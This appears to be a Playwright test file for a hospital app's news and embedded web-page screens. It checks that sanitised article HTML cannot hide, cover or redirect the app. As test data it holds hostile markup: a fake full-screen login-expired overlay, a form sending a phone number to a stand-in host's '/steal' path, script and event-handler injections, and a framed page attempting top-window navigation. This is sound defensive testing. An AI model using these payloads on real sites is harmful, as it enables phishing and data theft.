import { test, expect, type Page, type Locator, type FrameLocator } from '@playwright/test'
import { active, chooseOrg, resetApp, settled } from './support'
import { feedReply } from './hostile-markup'

// Hostile markup in a news item's body, drawn by the real news screen and
// then by the common web page opened above it: the app is never hidden,
// covered, left or restyled, and nothing of the markup runs.

const NEWS = '/pages/news/news-details'
const WEB_COMMON = '/pages/common/web-common'
/** Nothing of the app may ever ask this host for anything. */
const EVIL = 'https://outside.test'
/** A configured outside page of the stand-in (on the app's own origin), opened from the text. */
const ONWARD = '/outside/hlwyy/mhealth'
/** Another one, answered in the test with a hostile page of its own. */
const FRAMED = '/outside/followup/IndexNavigate.aspx'

type Harm = 'hidden' | 'covered' | 'left' | 'restyled'

interface Row {
  name: string
  /** the body of the news item; `APP` stands for the app's origin */
  markup: string
  /** what this markup tried */
  mustNot: Harm[]
  /** the text (or, with "img", the picture) tapped after the screen is checked */
  tap?: string
  /** the path under the app's origin that the tap opens in the common web page */
  opens?: string
  /** what the framed page then tries from inside the frame */
  inFrame?: (frame: FrameLocator) => Promise<void>
}

const REALISTIC = [
  '<h2 style="text-align: center">冬季流感预防指南</h2>',
  '<p style="text-indent: 2em; line-height: 1.8">流感高发季节，<span style="color: rgb(230, 0, 18); font-weight: bold">60岁以上老人</span>应尽早接种疫苗。</p>',
  '<p style="text-align: center"><img src="img/n001-1.jpg" alt="接种现场" width="300" style="width: 100%; max-width: 300px"></p>',
  '<table border="1" cellpadding="4" width="100%"><tbody><tr><th colspan="2">接种点</th></tr>',
  '<tr><td width="40%">门诊楼一层</td><td>周一至周五 <strong>8:00-11:30</strong></td></tr></tbody></table>',
].join('')

const ROWS: Row[] = [
  { name: 'a realistic article still renders', markup: REALISTIC, mustNot: [] },
  { name: 'a style sheet hiding the app', markup: '<p>院内新闻</p><style>body,[data-page]{display:none!important}</style>', mustNot: ['hidden'] },
  {
    name: 'a style sheet restyling the app and loading from outside',
    markup: `<p>院内新闻</p><style>.qx-custom-bar,.bar,body{background:#000!important;color:#0f0!important;transform:rotate(180deg)}</style><link rel="stylesheet" href="${EVIL}/app.css">`,
    mustNot: ['restyled'],
  },
  {
    name: 'a full-screen fixed box faking a signed-out notice',
    markup: `<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background-color:#fff;display:block"><p>登录已失效</p><a href="${EVIL}/login">重新登录</a></div>`,
    mustNot: ['covered'],
  },
  {
    name: 'transforms and outside pictures in styles',
    markup: `<p style="transform:translateY(-140px) scale(3);position:relative;z-index:999;background-color:#fff;font-size:16px">重要通知</p><p style="background:url(${EVIL}/t.gif)">院内新闻</p>`,
    mustNot: ['covered', 'restyled'],
  },
  {
    name: 'a form sending the patient\'s fields out',
    markup: `<div><form action="${EVIL}/steal" method="get"><input name="phone" value="13800138000"><button type="submit">领取红包</button></form></div>`,
    mustNot: ['left'],
    tap: '领取红包',
  },
  {
    name: 'an image map whose area leads out',
    markup: `<p><img src="img/n001-1.jpg" usemap="#m" width="300" height="150" alt="地图"><map name="m"><area shape="rect" coords="0,0,300,150" href="${EVIL}/area"></map></p>`,
    mustNot: ['left'],
    tap: 'img',
  },
  {
    name: 'scripts, handlers and script links',
    markup: `<p><img src="/probe/missing.png" onerror="window.__ran=1"><script>window.__ran=2</script><a href="javascript:window.__ran=3" onclick="window.__ran=4">在线咨询</a></p>`,
    mustNot: ['left'],
    tap: '在线咨询',
  },
  {
    name: 'a link to the top window opens in the common web page',
    markup: `<p><a href="APP${FRAMED}" target="_top">随访服务</a></p>`,
    mustNot: ['left'],
    tap: '随访服务',
    opens: FRAMED,
  },
  {
    name: 'an outside page in the common web page reaching for the app',
    markup: `<p><a href="APP${FRAMED}">随访服务</a></p>`,
    mustNot: ['left', 'hidden'],
    tap: '随访服务',
    opens: FRAMED,
    inFrame: async (frame) => {
      await expect(frame.locator('#tried')).toHaveText('top: blocked; parent: blocked')
      await frame.getByText('离开本应用').click()
      await frame.getByText('仍在此页').click()
      await expect(frame.locator('#tried')).toHaveText('clicked')
    },
  },
]

/** The outside page the last rows open: it tries to move and reach the app. */
const FRAMED_PAGE = `<!doctype html><meta charset="utf-8"><p id="tried"></p>
<a href="${EVIL}/top" target="_top">离开本应用</a> <button onclick="document.getElementById('tried').textContent='clicked'">仍在此页</button>
<script>
const tried = []
try { top.location.href = '${EVIL}/top'; tried.push('top: moved') } catch (e) { tried.push('top: blocked') }
try { parent.document.body.style.display = 'none'; tried.push('parent: reached') } catch (e) { tried.push('parent: blocked') }
document.getElementById('tried').textContent = tried.join('; ')
</script>`

interface Looks { html: string; body: string; page: string; bar: string }

/** The computed look of the page on top: what a style sheet of the text would change. */
function looksOf(page: Page, route: string, bar: string): Promise<Looks> {
  return page.evaluate(([route, bar]) => {
    const top = document.querySelector(`[data-page="${route}"][data-active="true"]`)!
    const pick = (el: Element) => {
      const s = getComputedStyle(el)
      return [s.display, s.visibility, s.opacity, s.transform, s.filter, s.backgroundColor, s.color, s.fontSize].join(' | ')
    }
    return { html: pick(document.documentElement), body: pick(document.body), page: pick(top), bar: pick(top.querySelector(bar)!) }
  }, [route, bar] as const)
}

/** Whether the element drawn at the centre of `target` belongs to it (nothing lies over it). */
async function onTop(target: Locator): Promise<boolean> {
  // the tap gate covers everything while the screen changes
  await settled(target.page())
  return target.evaluate((el) => {
    const r = el.getBoundingClientRect()
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
    return !!hit && el.contains(hit)
  })
}

/** The looks of both screens drawn with the realistic article: what every row must match. */
const expected: { news?: Looks; web?: Looks } = {}

async function checkScreen(page: Page, screen: Locator, route: string, bar: string, covered: Locator[]): Promise<Looks> {
  await expect(screen.locator(bar)).toBeVisible()
  for (const part of covered) expect(await onTop(part), 'nothing lies over the app').toBe(true)
  return looksOf(page, route, bar)
}

test.beforeEach(async ({ page, request }) => {
  await resetApp(page, request)
  await chooseOrg(page, request)
})

for (const row of ROWS) {
  test(`hostile news body: ${row.name} (must not be ${row.mustNot.join(', ') || 'broken'})`, async ({ page, baseURL }) => {
    const app = new URL(baseURL!).origin
    const outside: string[] = []
    await page.route(`${EVIL}/**`, (route) => {
      outside.push(route.request().url())
      return route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' })
    })
    await page.route(app + FRAMED, (route) => route.fulfill({ contentType: 'text/html', body: FRAMED_PAGE }))
    const body = row.markup.replaceAll('APP', app) + `<p><a href="${app}${ONWARD}">互联网医院</a></p>`
    await feedReply(page, 'news.detail', (data) => ({ ...(data as object), content: body }))

    await page.goto(`/#${NEWS}?id=5001`)
    const news = active(page, NEWS)
    const content = news.locator('[data-test="article-content"]')
    await expect(content.getByText('互联网医院')).toBeVisible()
    const newsLooks = await checkScreen(page, news, NEWS, '.qx-custom-bar', [news.locator('.qx-custom-back'), news.locator('[data-test="article-title"]')])
    await expect(content.locator('style, link, form, input, button, map, area, script, [onerror], [onclick], [class], [target]')).toHaveCount(0)

    if (row.mustNot.length === 0) {
      // the article as written: heading, coloured span, sized picture, table
      expected.news = newsLooks
      await expect(content.locator('h2')).toHaveCSS('text-align', 'center')
      await expect(content.locator('span')).toHaveCSS('color', 'rgb(230, 0, 18)')
      const picture = content.locator('img[alt="接种现场"]')
      await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
      expect((await picture.boundingBox())!.width).toBe(300)
      await expect(content.locator('td')).toHaveCount(2)
      await expect(content.locator('th')).toHaveAttribute('colspan', '2')
    } else if (expected.news) {
      expect(newsLooks).toEqual(expected.news)
    }

    if (row.tap) await (row.tap === 'img' ? content.locator('img') : content.getByText(row.tap, { exact: true })).click()
    if (!row.opens) await content.getByText('互联网医院').click()
    const web = active(page, WEB_COMMON)
    await expect(web.locator('iframe')).toHaveAttribute('src', app + (row.opens ?? ONWARD))
    await expect(web.locator('iframe')).not.toHaveAttribute('sandbox', /allow-top-navigation/)
    const webLooks = await checkScreen(page, web, WEB_COMMON, '.bar', [web.getByText('返回'), web.locator('iframe')])
    if (row.mustNot.length === 0) expected.web = webLooks
    else if (expected.web) expect(webLooks).toEqual(expected.web)
    if (row.inFrame) await row.inFrame(web.locator('iframe').contentFrame())

    // the app is still where it was: back leads to the news screen, drawn as before
    await web.getByText('返回').click()
    await expect(news).toBeVisible()
    expect(await onTop(news.locator('.qx-custom-back'))).toBe(true)
    expect(new URL(page.url()).origin).toBe(app)
    expect(outside, 'requests to an outside host').toEqual([])
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
  })
}

/** Every other screen that draws server HTML, with the reply that carries it. */
const SURFACES: { route: string; key: Parameters<typeof feedReply>[1]; feed: (data: unknown, html: string) => unknown }[] = [
  { route: '/pages/service/hospital-guide', key: 'org.getOrgDetail', feed: (d, html) => ({ ...(d as object), guide: html }) },
  { route: '/pages/service/hospital-presentation', key: 'org.getOrgDetail', feed: (d, html) => ({ ...(d as object), describe: html }) },
  { route: '/pages/in-hospital/notice', key: 'org.getOrgDetail', feed: (d, html) => ({ ...(d as object), instructions: html }) },
  { route: '/pages/health-check/health-notice', key: 'medical.getMedicalGuidelines', feed: (_d, html) => [{ title: '体检前', content: html }] },
  { route: '/pages/health-check/health-synopsis', key: 'medical.getMedicalSynopsislines', feed: (_d, html) => html },
  { route: '/pages/health/health-details?id=3001', key: 'health.getDetail', feed: (d, html) => ({ ...(d as object), content: html }) },
]

test('every screen of server HTML draws it through the same cleaner and box', async ({ page }) => {
  const html = '<p>正文段落</p><style>body{display:none!important}</style>'
    + '<div style="position:fixed;inset:0;z-index:99999;background-color:#fff">登录已失效</div>'
    + `<form action="${EVIL}/steal"><input name="phone"></form><img src="/probe/missing.png" usemap="#m"><map name="m"><area href="${EVIL}/area" coords="0,0,9,9"></map>`
  for (const s of SURFACES) {
    await page.unrouteAll()
    await feedReply(page, s.key, (d) => s.feed(d, html))
    await page.goto(`/#${s.route}`)
    const screen = active(page, s.route.split('?')[0])
    await expect(screen.getByText('正文段落')).toBeVisible()
    await expect(screen.locator('style, form, input, map, area, [style*="position"]'), s.route).toHaveCount(0)
    expect(await onTop(screen.locator('.qx-custom-title, .platform-navbar__title')), s.route).toBe(true)
    await expect(screen.getByText('登录已失效')).toHaveCSS('position', 'static')
  }
})
